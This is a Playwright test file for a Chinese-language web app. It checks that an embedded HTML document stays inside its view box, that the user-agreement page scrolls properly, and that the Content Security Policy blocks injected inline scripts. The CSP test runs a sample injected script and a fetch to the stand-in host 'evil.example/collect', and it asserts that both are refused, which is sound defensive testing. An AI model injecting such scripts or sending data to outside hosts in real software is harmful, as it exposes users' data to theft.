import type { Locator, Page } from '@playwright/test';
import { expect, snap, startWithConsent, takeCspViolations, test } from './fixtures';

/** What the page shows on top at the middle of a locator's box: the text or label found there. */
async function topmostAt(page: Page, target: Locator): Promise<string> {
  const box = await target.boundingBox();
  if (!box) throw new Error('not on screen');
  return page.evaluate(
    ([x, y]) => {
      const hit = document.elementFromPoint(x!, y!);
      const button = hit?.closest('button');
      return button?.getAttribute('aria-label') ?? hit?.textContent ?? '';
    },
    [box.x + box.width / 2, box.y + box.height / 2],
  );
}

test("a server document's styles and pictures stay inside its view", async ({ page }) => {
  const strangers: string[] = [];
  page.on('request', (request) => {
    if (request.url().includes('evil.example')) strangers.push(request.url());
  });
  await startWithConsent(page);
  await page.evaluate(() => window.lumoraHarness?.open('HtmlProbePage'));
  await expect(page.getByRole('heading', { name: '文档' })).toBeVisible();
  await expect(page.getByTestId('html-view')).toBeAttached();
  // The page has slid in and stands still.
  await page.waitForFunction(() => document.getAnimations().length === 0);

  // The top bar and the text around the view are still what is on top where they stand.
  expect(await topmostAt(page, page.getByRole('button', { name: '返回' }))).toBe('返回');
  expect(await topmostAt(page, page.getByText('文档之前'))).toBe('文档之前');
  expect(await topmostAt(page, page.getByText('文档之后'))).toBe('文档之后');
  // Nothing of the document paints outside the view's own box.
  const view = (await page.getByTestId('html-view').boundingBox())!;
  const viewport = page.viewportSize()!;
  const outside = await page.evaluate(
    ({ view, viewport }) => {
      const hits: string[] = [];
      for (let y = 1; y < viewport.height; y += 20) {
        for (let x = 1; x < viewport.width; x += 20) {
          const inside =
            x >= view.x && x <= view.x + view.width && y >= view.y && y <= view.y + view.height;
          if (
            !inside &&
            document.elementFromPoint(x, y)?.getAttribute('data-testid') === 'html-view'
          ) {
            hits.push(`${x},${y}`);
          }
        }
      }
      return hits;
    },
    { view, viewport },
  );
  expect(outside).toEqual([]);
  await snap(page, 'html-view-contained');

  await page.getByRole('button', { name: '返回' }).click();
  await expect(page.getByRole('heading', { name: '文档' })).toBeHidden();
  expect(strangers).toEqual([]);
});

test('the agreement keeps its look and scrolls inside its page', async ({ page }) => {
  await page.goto('/');
  await page.getByRole('link', { name: '《用户协议》' }).first().click();
  await expect(page.getByRole('heading', { name: '用户注册协议' })).toBeVisible();
  const view = page.getByTestId('html-view');
  await expect(view.getByRole('heading', { name: '一、定义' })).toBeVisible();
  await snap(page, 'agreement-top');
  await view.getByRole('heading', { name: '十二、管辖与法律适用' }).scrollIntoViewIfNeeded();
  await expect(page.getByRole('button', { name: '返回' })).toBeVisible();
  await snap(page, 'agreement-end');
});

test('the content security policy holds off scripts and hosts the settings do not name', async ({
  page,
}) => {
  await startWithConsent(page);
  const policy = await page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute('content');
  expect(policy).toContain("script-src 'self'");
  const outcome = await page.evaluate(async () => {
    const script = document.createElement('script');
    script.textContent = 'window.injected = true';
    document.head.append(script);
    const request = await fetch('https://evil.example/collect').then(
      () => 'sent',
      () => 'refused',
    );
    await new Promise((resolve) => setTimeout(resolve, 100));
    return { injected: 'injected' in window, request };
  });
  expect(outcome).toEqual({ injected: false, request: 'refused' });
  expect(takeCspViolations(page)).toEqual([
    'script-src-elem blocked inline by <script>',
    'connect-src blocked https://evil.example/collect',
  ]);
});
